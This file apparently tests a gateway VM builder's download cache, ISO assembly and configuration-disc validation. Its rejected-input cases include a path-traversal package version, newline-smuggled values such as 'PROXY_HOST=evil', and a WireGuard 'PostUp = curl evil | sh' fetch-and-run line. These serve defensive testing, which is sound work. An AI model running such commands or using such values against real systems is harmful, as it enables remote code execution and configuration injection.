// The gateway's discs, built for real: the Alpine mirror is a loopback HTTPS server, downloads go
// through the download cache, and make-iso.ps1 runs under pwsh on the stub host.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { dirname, join } from "node:path";
import { after, before, beforeEach, describe, test } from "node:test";
import {
  apkIndex,
  apkPath,
  BOOT_IMAGE,
  gatewayRepos,
  indexPath,
  RELEASE_LIST_PATH,
  releaseList,
  startAlpineMirror,
  type AlpineMirror,
  type MirrorPackage,
} from "../../../test/fakes/alpineMirror.ts";
import { scriptHost } from "../../../test/fakes/stubHost.ts";
import { assertPowerShellParses } from "../../../test/psSyntax.ts";
import { gatewayConfig } from "./config.ts";
import { assetKey, buildConfigIso, configFiles, ensureAssets, gatewayEnv, privateFolderScript, type AssetStep, type GatewayConfig } from "./gateway.ts";
import { buildOverlay } from "./overlay.ts";
import { PACKAGES } from "./packages.ts";

scriptHost();
/**
 * A shallow copy taken at load time, before the hook below overwrites fields. The shared object is
 * changed in place, not replaced, because the modules under test import that same object; the
 * after hook copies these values back the same way.
 */
const saved = { ...gatewayConfig };
const scratch = mkdtempSync(join(tmpdir(), "vesk-gateway-"));
const overlayRoot = join(scratch, "overlay");
/**
 * One mirror serves the whole run, so its request log keeps growing from test to test, while cache
 * points to a new folder for each asset test.
 */
let mirror: AlpineMirror;
let cache: string;

// The mirror has to be up before its base and net can be put into the configuration. The overlay
// file can be written earlier than that, since writeOverlay uses the overlayRoot constant and not
// the configured value.
before(async () => {
  mirror = await startAlpineMirror(gatewayRepos());
  writeOverlay("etc/vesk/gateway.sh", "#!/bin/sh\necho gateway\n");
  Object.assign(gatewayConfig, { mirror: mirror.base, net: mirror.net, retryDelayMs: 0, overlayRoot });
});
after(async () => {
  Object.assign(gatewayConfig, saved);
  await mirror.close();
  rmSync(scratch, { recursive: true, force: true });
});

/**
 * Writes one overlay file, replacing an earlier one of the same name. The overlay tree is not
 * reset between tests, so a test that wants different overlay content writes a hostname with the
 * current time in it.
 */
function writeOverlay(name: string, text: string): void {
  mkdirSync(dirname(join(overlayRoot, name)), { recursive: true });
  writeFileSync(join(overlayRoot, name), text);
}

/**
 * bsdtar reads ISO images as archives. Its output ends with a newline, which leaves an empty last
 * element for filter(Boolean) to drop; sorting makes comparisons independent of the order on the
 * disc.
 */
const listIso = (iso: string) => execFileSync("bsdtar", ["-tf", iso], { encoding: "utf8" }).split("\n").filter(Boolean).sort();
/**
 * No encoding is given, so this returns a Buffer and indexes, packages and overlays can be
 * compared byte for byte.
 */
const readIso = (iso: string, name: string) => execFileSync("bsdtar", ["-xOf", iso, name]);
/**
 * Takes the label from xorriso's text output up to the first white space. Without a matching line
 * the result is undefined, which fails the comparison instead of throwing here.
 */
const isoLabel = (iso: string) => /^Volume Id\s+:\s+(\S+)$/m.exec(execFileSync("xorriso", ["-indev", iso, "-pvd_info"], { encoding: "utf8", stdio: ["ignore", "pipe", "ignore"] }))?.[1];
/**
 * Counts over the mirror's whole life and by case-sensitive substring, so tests compare a count
 * taken before with one taken after. ".apk" does not match APKINDEX.tar.gz.
 */
const hitsUnder = (part: string) => mirror.server.requests.filter((request) => request.path.includes(part)).length;

/**
 * distinct() collapses only neighbouring repeats: a, a, b gives a, b, but a, b, a stays as it is,
 * so a step that came back later would show up in the comparison.
 */
function recorder() {
  const steps: AssetStep[] = [];
  return { steps, report: (step: AssetStep) => void steps.push(step), distinct: () => steps.filter((step, at) => step !== steps[at - 1]) };
}

const byName = (list: MirrorPackage[], name: string) => list.find((pkg) => pkg.name === name)!;

describe("gateway assets", () => {
  // Each test starts with an empty cache and the full package lists, so a test may change either
  // freely. Overlay files and request counts carry over.
  beforeEach(() => {
    cache = mkdtempSync(join(scratch, "cache-"));
    for (const [repo, list] of Object.entries(gatewayRepos())) mirror.setPackages(repo as "main" | "community", list);
  });

  test("a first build fetches the boot image and the resolved packages and makes the base disc", async () => {
    const { steps, report, distinct } = recorder();
    const assets = await ensureAssets(cache, report);
    const folder = join(cache, "gateway");
    // The expected key comes from a second buildOverlay call, so this works only while the same
    // overlay tree gives the same bytes each time. The byte comparison with the disc's apkovl
    // further down rests on that too.
    const key = assetKey(await buildOverlay());
    assert.deepEqual(assets, { alpineIso: join(folder, BOOT_IMAGE), baseIso: join(folder, `vesk-base-3.21.2-${key}.iso`), alpineVersion: "3.21.2" });
    assert.ok(readFileSync(assets.alpineIso).equals(mirror.bootImage));

    const repos = gatewayRepos();
    const entries = listIso(assets.baseIso);
    const apks = (repo: string) => entries.filter((name) => name.startsWith(`vesk/${repo}/x86_64/`) && name.endsWith(".apk"));
    assert.ok(apks("main").includes("vesk/main/x86_64/tor-openrc-0.4.8.13-r0.apk"));
    assert.ok(apks("main").includes("vesk/main/x86_64/libevent-2.1.12-r7.apk"), "found through a provided name");
    // The community list is compared whole, so one extra resolved package fails the test, whereas
    // main is only probed for a few names.
    assert.deepEqual(apks("community"), ["vesk/community/x86_64/dnscrypt-proxy-2.1.5-r8.apk", "vesk/community/x86_64/dnscrypt-proxy-openrc-2.1.5-r8.apk", "vesk/community/x86_64/redsocks-0.5-r5.apk"]);
    assert.ok(!apks("main").some((name) => name.includes("wireguard-tools-wg-quick-legacy")));
    for (const repo of ["main", "community"] as const) {
      assert.ok(readIso(assets.baseIso, `vesk/${repo}/x86_64/APKINDEX.tar.gz`).equals(apkIndex(repos[repo])), `${repo} index byte for byte`);
    }
    assert.ok(readIso(assets.baseIso, "vesk/main/x86_64/tor-0.4.8.13-r0.apk").equals(Buffer.from("apk tor 0.4.8.13-r0\n")));
    assert.ok(readIso(assets.baseIso, "vesk-gateway.apkovl.tar.gz").equals(await buildOverlay()));
    assert.equal(isoLabel(assets.baseIso), "VESKBASE");

    const resolved = apks("main").length + apks("community").length;
    assert.deepEqual(distinct(), ["gateway-alpine", "gateway-packages", "gateway-iso"]);
    // One report more than there are packages: if 20 packages were resolved, the step would be
    // reported 21 times. The distinct check above sees that run as a single step.
    assert.equal(steps.filter((step) => step === "gateway-packages").length, 1 + resolved);
    // The listing is exact, so a partial download or staging folder left behind by the build would
    // fail here.
    assert.deepEqual(readdirSync(folder).sort(), ["apks", BOOT_IMAGE, `${BOOT_IMAGE}.ok`, `vesk-base-3.21.2-${key}.iso`].sort());
    assert.equal(readdirSync(join(folder, "apks")).length, resolved);
  });

  test("with the base disc of the current key present, only the release list is read", async () => {
    const first = await ensureAssets(cache, () => {});
    const built = statSync(first.baseIso).mtimeMs;
    // Snapshot after the first build. The second may raise only the release list count, by one; an
    // unchanged modification time below shows the disc was not written again either.
    const before = { list: mirror.hits(RELEASE_LIST_PATH), index: hitsUnder("APKINDEX"), apk: hitsUnder(".apk"), image: hitsUnder(BOOT_IMAGE) };
    const { steps, report } = recorder();
    assert.deepEqual(await ensureAssets(cache, report), first);
    assert.deepEqual(steps, ["gateway-alpine"]);
    assert.deepEqual(
      { list: mirror.hits(RELEASE_LIST_PATH), index: hitsUnder("APKINDEX"), apk: hitsUnder(".apk"), image: hitsUnder(BOOT_IMAGE) },
      { ...before, list: before.list + 1 },
    );
    assert.equal(statSync(first.baseIso).mtimeMs, built);
  });

  test("a changed overlay gives a new key and disc, the older discs go, cached packages are copied, not fetched", async () => {
    // Two old discs are in place before the second build: this real one and a planted one with
    // another version in its name. The listing at the end must hold the second build's disc alone,
    // so cleanup cannot depend on the version matching.
    const first = await ensureAssets(cache, () => {});
    writeFileSync(join(cache, "gateway", "vesk-base-3.20.0-000000000000.iso"), "older version");
    // Counted after the first build filled the apks folder, so an equal count later means that the
    // second disc took its packages from there.
    const apkHits = hitsUnder(".apk");
    writeOverlay("etc/hostname", `gateway-${Date.now()}\n`);
    const second = await ensureAssets(cache, () => {});
    assert.notEqual(second.baseIso, first.baseIso);
    assert.equal(hitsUnder(".apk"), apkHits);
    assert.deepEqual(
      readdirSync(join(cache, "gateway")).filter((name) => name.startsWith("vesk-base-")),
      [second.baseIso.split("/").pop()],
    );
    assert.ok(listIso(second.baseIso).includes("vesk/main/x86_64/tor-0.4.8.13-r0.apk"));
  });

  test("a repository from which nothing is resolved still gets its folder and index", async () => {
    const repos = gatewayRepos();
    // The wanted community packages move to main, and community offers only a name nobody asks
    // for. The disc must still carry that repository's folder and index, and redsocks must now
    // come from main.
    const moved = [...repos.main, ...repos.community.filter((pkg) => pkg.name !== "dnscrypt-proxy-openrc")];
    const community = [{ name: "unrelated", version: "1.0-r0" }];
    mirror.setPackages("main", moved);
    mirror.setPackages("community", community);
    writeOverlay("etc/hostname", `gateway-${Date.now()}\n`);
    const { baseIso } = await ensureAssets(cache, () => {});
    const entries = listIso(baseIso);
    assert.deepEqual(entries.filter((name) => name.startsWith("vesk/community/")), ["vesk/community/x86_64", "vesk/community/x86_64/APKINDEX.tar.gz"]);
    assert.ok(readIso(baseIso, "vesk/community/x86_64/APKINDEX.tar.gz").equals(apkIndex(community)));
    assert.ok(entries.includes("vesk/main/x86_64/redsocks-0.5-r5.apk"));
  });

  test("two builds at once share one outcome, and the one that joined reports no step", async () => {
    const lists = mirror.hits(RELEASE_LIST_PATH);
    const joined: AssetStep[] = [];
    // Both calls are made before anything is awaited, so the second finds the first still running.
    // It passes another cache folder, which must never be created: a joined build takes over the
    // running one's result, folder included.
    const first = ensureAssets(cache, () => {});
    const second = ensureAssets(join(scratch, "other-cache"), (step) => joined.push(step));
    const [a, b] = await Promise.all([first, second]);
    // Strict equality on objects compares identity, so both callers must receive the very same
    // result, not two equal ones.
    assert.equal(a, b);
    assert.equal(joined.length, 0, "the joined build reports no step");
    assert.equal(mirror.hits(RELEASE_LIST_PATH), lists + 1);
    assert.ok(!existsSync(join(scratch, "other-cache")));

    // A failure is shared the same way, and frees the slot for the next build.
    mirror.route(RELEASE_LIST_PATH, { status: 500 });
    try {
      const failing = [ensureAssets(cache, () => {}), ensureAssets(cache, (step) => joined.push(step))];
      // An unexpected success calls assert.fail in the first handler. The second handler of the
      // same then does not catch that, so the test fails instead of treating it as the build
      // error.
      const errors = await Promise.all(failing.map((build) => build.then(() => assert.fail("built"), (error: Error) => error)));
      assert.equal(errors[0], errors[1]);
      assert.equal(errors[0]!.message, "Alpine release info unreadable.");
      assert.deepEqual(joined, []);
    } finally {
      // Restored in finally, so a failed assertion above does not leave later tests with a release
      // list that answers 500. The build after it then shows that a failure does not block the
      // next attempt.
      mirror.route(RELEASE_LIST_PATH, { body: Buffer.from(releaseList(mirror.bootImage)) });
    }
    assert.deepEqual(await ensureAssets(cache, () => {}), a);
  });

  test("a package whose index name or version is no plain name never becomes a path", async () => {
    const repos = gatewayRepos();
    // Joined as name-version.apk under cache/gateway/apks, this version would climb four levels:
    // out of the nftables-1.1.1-r0 part, apks, gateway and the cache folder, ending at escaped.apk
    // in scratch. That is why scratch is checked below as well as the cache.
    const evil = { ...byName(repos.main, "nftables"), version: "1.1.1-r0/../../../../escaped" };
    mirror.setPackages("main", repos.main.map((pkg) => (pkg.name === "nftables" ? evil : pkg)));
    writeOverlay("etc/hostname", `gateway-${Date.now()}\n`);
    await assert.rejects(ensureAssets(cache, () => {}), /unusable name: "1\.1\.1-r0\/\.\.\//);
    assert.ok(!existsSync(join(cache, "escaped.apk")) && !existsSync(join(scratch, "escaped.apk")));
    assert.equal(hitsUnder("escaped"), 0);
  });

  test("a wanted package missing from both indexes ends the build with its name", async () => {
    const repos = gatewayRepos();
    // Only redsocks is taken away, so the build gets past the boot image before it fails. That
    // image must survive the failure, which saves the next attempt the download.
    mirror.setPackages("community", repos.community.filter((pkg) => pkg.name !== "redsocks"));
    writeOverlay("etc/hostname", `gateway-${Date.now()}\n`);
    await assert.rejects(ensureAssets(cache, () => {}), { message: "Alpine package “redsocks” not found." });
    assert.ok(readdirSync(join(cache, "gateway")).includes(BOOT_IMAGE), "what was fetched stays for the next build");
  });

  test("a package fetch that keeps failing ends the build with its address", async () => {
    const repos = gatewayRepos();
    const tor = byName(repos.main, "tor");
    // This test does not put the route back; no later test in the file calls ensureAssets, so one
    // added after it should not count on tor being served.
    mirror.route(apkPath("main", tor), { status: 503 });
    writeOverlay("etc/hostname", `gateway-${Date.now()}\n`);
    await assert.rejects(ensureAssets(cache, () => {}), { message: `HTTP 503 bei ${mirror.server.url(apkPath("main", tor))}` });
    // The prefix includes the first digit of the version, so the check means tor itself and is not
    // tripped by a cached tor-openrc.
    assert.ok(!readdirSync(join(cache, "gateway", "apks")).some((name) => name.startsWith("tor-0")));
    assert.equal(mirror.hits(indexPath("main")) > 0, true);
  });
});

/**
 * The colon form in lower case that the configuration disc takes. The controller stores 12 bare
 * upper-case digits and converts them with colonMac; the bare form is one of the refused cases
 * below.
 */
const MACS = { wanMac: "00:15:5d:0a:1b:2c", lanMac: "00:15:5d:3d:4e:5f" };
/**
 * A valid Tor configuration with no country. The patch is spread last, so a case can override any
 * field, the MAC addresses included.
 */
const config = (patch: Partial<GatewayConfig>): GatewayConfig => ({ mode: "tor", country: "", proxy: null, wgConf: null, ovpnConf: null, ovpnAuth: null, ...MACS, ...patch });
/**
 * CRLF line ends on purpose, as in files saved on Windows; the expected disc files below have LF
 * only.
 */
const WG = "[Interface]\r\nPrivateKey = k\r\nAddress = 10.2.0.2/32\r\n\r\n[Peer]\r\nPublicKey = p\r\nEndpoint = 198.51.100.1:51820\r\n";
const OVPN = "client\r\ndev tun\r\nremote 198.51.100.2 1194\r\nauth-user-pass\r\n";
/**
 * The apostrophe in the password makes the quoting of gateway.env matter.
 */
const PROXY = { type: "socks5" as const, host: "proxy.example.net", port: 1080, user: "", pass: "it's" };

describe("configuration disc", () => {
  test("read back from the disc, gateway.env holds exactly the quoted lines in their order", async () => {
    const dir = join(scratch, "_gateway", "vm-1");
    // A country is passed along with proxy mode on purpose: TOR_COUNTRY must still come out empty,
    // since it belongs to Tor mode alone.
    const iso = await buildConfigIso(dir, config({ mode: "proxy", country: "ch", proxy: PROXY }));
    // The build returns a fixed name; the controller renames the file to config-<time>.iso before
    // attaching it.
    assert.equal(iso, join(dir, "config.iso"));
    assert.deepEqual(listIso(iso), [".", "vesk-config", "vesk-config/gateway.env"]);
    // A single quote cannot be escaped inside a single-quoted shell string, so it is closed, an
    // escaped quote added and the string reopened: it's becomes 'it'\''s'. The backslash is
    // doubled only for the TypeScript literal, and the last empty element yields the final
    // newline.
    assert.equal(
      readIso(iso, "vesk-config/gateway.env").toString("utf8"),
      [
        "MODE='proxy'",
        "TOR_COUNTRY=''",
        "WAN_MAC='00:15:5d:0a:1b:2c'",
        "LAN_MAC='00:15:5d:3d:4e:5f'",
        "PROXY_TYPE='socks5'",
        "PROXY_HOST='proxy.example.net'",
        "PROXY_PORT='1080'",
        "PROXY_USER=''",
        "PROXY_PASS='it'\\''s'",
        "",
      ].join("\n"),
    );
    assert.equal(isoLabel(iso), "VESKCFG");
    assert.deepEqual(readdirSync(dir), ["config.iso"]);
    // The mask drops the file type bits and leaves the permissions: access for the owner and
    // nobody else, as the disc holds passwords in clear text.
    assert.equal(statSync(dir).mode & 0o777, 0o700);
  });

  test("the folder's files follow the mode", () => {
    const cases: Array<{ label: string; config: GatewayConfig; files: Record<string, string> }> = [
      { label: "tor with a country", config: config({ country: "ch" }), files: { "gateway.env": `MODE='tor'\nTOR_COUNTRY='ch'\nWAN_MAC='${MACS.wanMac}'\nLAN_MAC='${MACS.lanMac}'\n` } },
      { label: "tor, automatic", config: config({}), files: { "gateway.env": `MODE='tor'\nTOR_COUNTRY=''\nWAN_MAC='${MACS.wanMac}'\nLAN_MAC='${MACS.lanMac}'\n` } },
      {
        label: "wireguard keeps no country and gets its file with LF",
        config: config({ mode: "wireguard", country: "ch", wgConf: WG }),
        files: { "gateway.env": `MODE='wireguard'\nTOR_COUNTRY=''\nWAN_MAC='${MACS.wanMac}'\nLAN_MAC='${MACS.lanMac}'\n`, "wg0.conf": WG.replace(/\r\n/g, "\n") },
      },
      {
        label: "openvpn with a sign-in",
        config: config({ mode: "openvpn", ovpnConf: OVPN, ovpnAuth: { user: "me+f1", pass: "" } }),
        files: { "gateway.env": `MODE='openvpn'\nTOR_COUNTRY=''\nWAN_MAC='${MACS.wanMac}'\nLAN_MAC='${MACS.lanMac}'\n`, "client.ovpn": OVPN.replace(/\r\n/g, "\n"), "auth.txt": "me+f1\n\n" },
      },
      {
        label: "openvpn without a user name gets no auth.txt",
        config: config({ mode: "openvpn", ovpnConf: OVPN, ovpnAuth: { user: "", pass: "secret" } }),
        files: { "gateway.env": `MODE='openvpn'\nTOR_COUNTRY=''\nWAN_MAC='${MACS.wanMac}'\nLAN_MAC='${MACS.lanMac}'\n`, "client.ovpn": OVPN.replace(/\r\n/g, "\n") },
      },
    ];
    // The pairs become one object that is compared whole, so a file that should not be there, such
    // as auth.txt without a user name, fails just like a missing one.
    for (const { label, config: each, files } of cases) assert.deepEqual(Object.fromEntries(configFiles(each)), files, label);
  });

  test("what the gateway could misread is refused before anything is written", async () => {
    // Each case spoils one thing in an otherwise accepted configuration. Port 65536 is the first
    // value past the valid range, and the cast on the unknown mode gets a value past the type
    // checker that could still arrive at run time.
    const cases: Array<[string, Partial<GatewayConfig>, RegExp]> = [
      ["a line break in the proxy address", { mode: "proxy", proxy: { ...PROXY, host: "proxy.example.net\nPROXY_HOST=evil" } }, /proxy address may not contain line breaks/],
      ["a CR in the proxy user", { mode: "proxy", proxy: { ...PROXY, user: "me\r" } }, /proxy user name may not contain line breaks/],
      ["a NUL in the proxy password", { mode: "proxy", proxy: { ...PROXY, pass: "a\0b" } }, /proxy password may not contain line breaks/],
      ["a line break in the OpenVPN user", { mode: "openvpn", ovpnConf: OVPN, ovpnAuth: { user: "me\nroot", pass: "x" } }, /VPN user name may not contain line breaks/],
      ["a line break in the OpenVPN password", { mode: "openvpn", ovpnConf: OVPN, ovpnAuth: { user: "me", pass: "x\ny" } }, /VPN password may not contain line breaks/],
      ["a country in capitals", { country: "CH" }, /Not a Tor exit country: "CH"/],
      ["a country that is a shell word", { country: "c'h" }, /Not a Tor exit country/],
      ["a port out of range", { mode: "proxy", proxy: { ...PROXY, port: 65536 } }, /Please enter proxy type, address and port\./],
      ["proxy mode without a proxy", { mode: "proxy" }, /Please enter proxy type, address and port\./],
      ["a malformed MAC", { lanMac: "00155D3D4E5F" }, /MAC addresses are malformed/],
      ["a WireGuard file with a command", { mode: "wireguard", wgConf: `${WG}PostUp = curl evil | sh\n` }, /\(PostUp\)$/],
      ["an OpenVPN file with a command", { mode: "openvpn", ovpnConf: `${OVPN}script-security 2\n` }, /\(script-security\)$/],
      ["no WireGuard file", { mode: "wireguard" }, /not a valid WireGuard configuration/],
      ["an unknown mode", { mode: "direct" as GatewayConfig["mode"] }, /Not a gateway mode: direct/],
    ];
    for (const [label, patch, error] of cases) {
      // Every case gets its own folder, named after its label. That the folder does not exist
      // afterwards shows the checks ran before even the directory was made.
      const dir = join(scratch, "refused", label.replace(/\W+/g, "-"));
      await assert.rejects(buildConfigIso(dir, config(patch)), error, label);
      assert.ok(!existsSync(dir), label);
    }
    // Called directly as well, so the country check must hold for gatewayEnv on its own and not
    // only on the way through buildConfigIso.
    assert.throws(() => gatewayEnv(config({ country: "CH" })), /Tor exit country/);
  });

  test("a failing disc leaves no staging folder with clear credentials behind", async () => {
    const dir = join(scratch, "_gateway", "vm-fail");
    // A folder where the image's partial file goes makes the script fail after staging was written.
    mkdirSync(join(dir, "config.iso.partial", "in-the-way"), { recursive: true });
    // No message is expected here, because the error comes from the script; what matters is that
    // the staging folder, which held the password in clear text, is gone.
    await assert.rejects(buildConfigIso(dir, config({ mode: "openvpn", ovpnConf: OVPN, ovpnAuth: { user: "me", pass: "secret" } })));
    assert.ok(!existsSync(join(dir, "config-staging")));
    assert.ok(!existsSync(join(dir, "config.iso")));
  });

  test("on Windows the folder is closed to all but its owner, administrators and SYSTEM, by a script that takes any path", async () => {
    // The script is checked as text and for valid syntax, not run. The path contains an
    // apostrophe, which PowerShell doubles inside single quotes, and -LiteralPath keeps brackets
    // in a path from acting as wildcards.
    const script = privateFolderScript("D:\\VMs\\O'Neil\\_gateway\\vm-1");
    assert.match(script, /^# vx:privateGatewayFolder\n/);
    assert.ok(script.includes("Get-Item -LiteralPath 'D:\\VMs\\O''Neil\\_gateway\\vm-1'"));
    // The first argument cuts the folder off from inherited access rules, the second drops those
    // already inherited instead of copying them. With true as the second, the parent's readers
    // would keep their access.
    assert.ok(script.includes("SetAccessRuleProtection($true, $false)"));
    // The SIDs of the administrators group and of SYSTEM. Unlike account names, they are the same
    // in every display language of Windows.
    for (const sid of ["S-1-5-32-544", "S-1-5-18"]) assert.ok(script.includes(`'${sid}'`), sid);
    await assertPowerShellParses(script, "privateGatewayFolder");
  });

  test("the cache key changes with the overlay and with nothing else of the build", async () => {
    const overlay = await buildOverlay();
    assert.match(assetKey(overlay), /^[0-9a-f]{12}$/);
    // A copy with equal bytes must give the same key, so the key depends on content and not on the
    // Buffer object; one appended byte must change it.
    assert.equal(assetKey(overlay), assetKey(Buffer.from(overlay)));
    assert.notEqual(assetKey(Buffer.concat([overlay, Buffer.from([0])])), assetKey(overlay));
    // Pins the length of the package list, so adding or dropping a package fails here until this
    // number is changed with it.
    assert.equal(PACKAGES.length, 13);
  });
});
